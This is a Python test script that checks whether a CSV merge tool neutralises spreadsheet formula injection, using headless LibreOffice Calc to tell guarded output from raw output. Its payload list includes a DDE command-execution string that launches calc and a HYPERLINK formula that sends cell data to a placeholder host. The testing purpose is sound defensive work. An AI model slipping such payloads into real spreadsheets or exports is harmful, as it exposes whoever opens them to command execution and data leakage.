#!/usr/bin/python3
# The wide table opened in a real spreadsheet: LibreOffice Calc, headless, reads it as Excel
# does a .csv, at the comma, at the semicolon (the list separator of much of Europe) and at the
# tab (a table pasted), and the cells are read back from the flat XML it converts it to. The
# classic formula payloads, at a value's start, after a ';', after a tab, behind a blank or a
# double quote, in the Machine Name and the Path: the guarded table gives no formula cell under
# any of the three; the same table with --raw does (so this test can fail).
#
# Usage: spreadsheet-test.py PROGRAM TEMPLATE WORK
#   PROGRAM   the corvale-merge to run
#   TEMPLATE  a real report (cp1252), into which the payloads are written
#   WORK      a scratch folder (emptied first); LibreOffice's profile is kept in it
# Exit 77 (skipped), with the reason, only where LibreOffice is not installed (scripts/setup.sh
# installs it).
import os
import shutil
import subprocess
import sys
import xml.etree.ElementTree as ET

PAYLOADS = ['=1+1', '=HYPERLINK("http://x/?"&A1)', "=cmd|' /C calc'!A0", '@SUM(1,1)', '-2+3']
PLACES = ['{}', 'x;{};y', 'x; {}', 'x;"{}";y', 'x\t{}', '\t{}', 'x;\t{}', 'x;\t {}']
# The infilter's separators: comma, semicolon, tab.
SEPARATORS = {'comma': 44, 'semicolon': 59, 'tab': 9}
TABLE = '{urn:oasis:names:tc:opendocument:xmlns:table:1.0}'
TEXT = '{urn:oasis:names:tc:opendocument:xmlns:text:1.0}'

failures = []


def check(ok, what):
    print(('ok   ' if ok else 'FAIL ') + what)
    if not ok:
        failures.append(what)


def cells(path):
    """Every cell of the converted sheet: (formula or None, its text)."""
    found = []
    for cell in ET.parse(path).iter(TABLE + 'table-cell'):
        text = '\n'.join(''.join(p.itertext()) for p in cell.iter(TEXT + 'p'))
        found.append((cell.get(TABLE + 'formula'), text))
    return found


def main():
    program, template_path, work = sys.argv[1:4]
    soffice = shutil.which('soffice')
    if soffice is None:
        print('SKIPPED: LibreOffice (soffice) is not installed; scripts/setup.sh installs it')
        return 77
    shutil.rmtree(work, ignore_errors=True)
    reports = os.path.join(work, 'reports')
    os.makedirs(reports)
    with open(template_path, encoding='cp1252', newline='') as f:
        template = f.read()
    path_line = next(l for l in template.split('\r\n') if l.startswith('\t Path: '))
    values = []
    for p, payload in enumerate(PAYLOADS):
        for q, place in enumerate(PLACES):
            value = place.format(payload)
            values.append(value)
            report = template.replace('Machine Name : VM', 'Machine Name : ' + value, 1)
            report = report.replace(path_line, '\t Path: ' + value, 1)
            with open(os.path.join(reports, 'r%d-%d.txt' % (p, q)), 'w', encoding='cp1252',
                      newline='') as f:
                f.write(report)
    tables = {}
    for name, args in (('guarded', []), ('raw', ['--raw'])):
        tables[name] = os.path.join(work, name + '.csv')
        result = subprocess.run([program, *args, '-o', tables[name], reports], capture_output=True, text=True)
        if result.returncode != 0:
            sys.exit('FAIL corvale-merge %s: exit %d\n%s' % (' '.join(args), result.returncode, result.stderr))

    profile = 'file://' + os.path.abspath(os.path.join(work, 'profile'))
    for sep_name, sep in SEPARATORS.items():
        out = os.path.join(work, sep_name)
        result = subprocess.run(
            [soffice, '-env:UserInstallation=' + profile, '--headless', '--norestore',
             '--infilter=CSV:%d,34,76,1' % sep, '--convert-to', 'fods', '--outdir', out,
             tables['guarded'], tables['raw']],
            capture_output=True, text=True, timeout=120)
        converted = {n: os.path.join(out, n + '.fods') for n in tables}
        if result.returncode != 0 or not all(os.path.isfile(p) for p in converted.values()):
            sys.exit('FAIL LibreOffice, %s: exit %d\n%s%s' % (sep_name, result.returncode,
                                                            result.stdout, result.stderr))
        guarded, raw = cells(converted['guarded']), cells(converted['raw'])
        formulas = [f for f, _ in guarded if f]
        check(not formulas, '%s: no formula cell in the guarded table (%d cells): %s'
              % (sep_name, len(guarded), [f[:60] for f in formulas[:5]]))
        # Calc runs only what begins with '='; each such payload is live in the raw table.
        raw_formulas = [f for f, _ in raw if f]
        for head in ('=1+1', '=HYPERLINK(', "=cmd|'"):
            live = [f for f in raw_formulas if f.lower().startswith('of:' + head.lower())]
            check(live, '%s: the raw table gives formula cells of %s: %d' % (sep_name, head, len(live)))
        # Nothing of a value is lost: at the comma each payload is still there as text.
        if sep_name == 'comma':
            texts = [t for _, t in guarded]
            for payload in PAYLOADS:
                check(any(payload in t for t in texts), 'comma: the text %s kept' % payload)
    return 1 if failures else 0


if __name__ == '__main__':
    sys.exit(main())
